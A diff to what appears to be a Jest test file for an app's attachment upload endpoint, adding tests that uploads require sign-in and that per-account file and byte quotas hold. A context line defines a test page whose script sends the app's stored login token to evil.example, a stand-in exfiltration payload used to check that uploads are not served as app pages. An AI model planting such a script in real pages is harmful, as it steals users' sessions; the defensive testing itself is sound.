@@ -7,7 +7,9 @@ import { LocalStorage } from "../src/common/local/LocalStorage";
 import { FILE_TOO_LARGE, HttpManager } from "../src/common/manager/HttpManager";
 import { standin } from "./inprocess";
 import { drawPng } from "./png";
-import { MAX_PICTURE_BYTES, MAX_UPLOAD_BYTES } from "./router";
+import { signIn } from "../jest/signIn";
+import { chatPassword } from "./chat/password";
+import { MAX_PICTURE_BYTES, MAX_UPLOAD_BYTES, UPLOAD_QUOTA } from "./router";
 
 // The attachment store takes only the kinds the app sends, told by their bytes, and serves
 // every file so that a browser never runs it as a page of the app's origin.
@@ -21,8 +23,8 @@ const text = (s: string) => new TextEncoder().encode(s);
 const JPEG = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9]);
 const PAGE = "<html><script>fetch('//evil.example/?t='+localStorage.getItem('qb.token'))</script></html>";
 
-const upload = (name: string, contentType: string, bytes: Uint8Array) =>
-  standin.handle({ method: "POST", path: "/api/attachment/upload", headers: {}, file: { name, contentType, bytes } });
+const upload = (name: string, contentType: string, bytes: Uint8Array, headers: Record<string, string> = { "access-token": standin.tokenFor("tenant", 101) }) =>
+  standin.handle({ method: "POST", path: "/api/attachment/upload", headers, file: { name, contentType, bytes } });
 
 const served = (path: string) => standin.handle({ method: "GET", path: `/attachment/${path}`, headers: {} });
 
@@ -81,11 +83,51 @@ describe("what the store serves", () => {
   });
 });
 
+describe("who may store a file", () => {
+  const envelope = (headers: Record<string, string>) => JSON.parse(String(upload("photo.jpg", "image/jpeg", JPEG, headers).body)) as { code: number; message?: string };
+  const chatSession = () => {
+    const reply = standin.handle({ method: "POST", path: "/chat/login", headers: {}, body: JSON.stringify({ account: "t101", password: chatPassword() }) });
+    return (JSON.parse(String(reply.body)) as { data: { session: string } }).data.session;
+  };
+
+  it.each<[string, () => Record<string, string>, number]>([
+    ["nobody", () => ({}), 401],
+    ["an unknown token", () => ({ "access-token": "0".repeat(36) }), 401],
+    ["an unknown chat session", () => ({ "chat-session": "nobody" }), 401],
+    ["a signed-in tenant", () => ({ "access-token": standin.tokenFor("tenant", 101) }), 200],
+    ["a signed-in landlord", () => ({ "access-token": standin.tokenFor("renter", 202) }), 200],
+    ["a chat account by its session", () => ({ "chat-session": chatSession() }), 200],
+  ])("%s is answered %p", (_, headers, code) => {
+    const before = standin.state.attachments.size;
+    const reply = envelope(headers());
+    expect(reply.code).toBe(code);
+    if (code === 401) expect(reply.message).toBe("请先登录");
+    expect(standin.state.attachments.size).toBe(before + (code === 200 ? 1 : 0));
+  });
+
+  it("an account stores at most its quota of files, and another account is not held by it", () => {
+    const tenant = { "access-token": standin.tokenFor("tenant", 101) };
+    for (let i = 0; i < UPLOAD_QUOTA.files; i++) expect(envelope(tenant).code).toBe(200);
+    expect(envelope(tenant)).toEqual({ code: 400, message: "上传文件已达上限" });
+    expect(envelope({ "access-token": standin.tokenFor("renter", 202) }).code).toBe(200);
+  });
+
+  it("an account stores at most its quota of bytes", () => {
+    const tenant = { "access-token": standin.tokenFor("tenant", 101) };
+    const pdf = new Uint8Array(MAX_UPLOAD_BYTES - 1024);
+    pdf.set(text("%PDF-1.7\n"));
+    const fits = Math.floor(UPLOAD_QUOTA.bytes / pdf.length);
+    for (let i = 0; i < fits; i++) expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toMatchObject({ code: 200 });
+    expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toEqual({ code: 400, message: "上传文件已达上限" });
+  });
+});
+
 describe("the app's upload road", () => {
   let folder: string;
   beforeAll(() => {
     folder = mkdtempSync(join(tmpdir(), "qb-upload-"));
   });
+  beforeEach(() => signIn());
   afterAll(() => rmSync(folder, { recursive: true, force: true }));
 
   const picked = (name: string, bytes: Uint8Array, type = "image/jpeg") => {
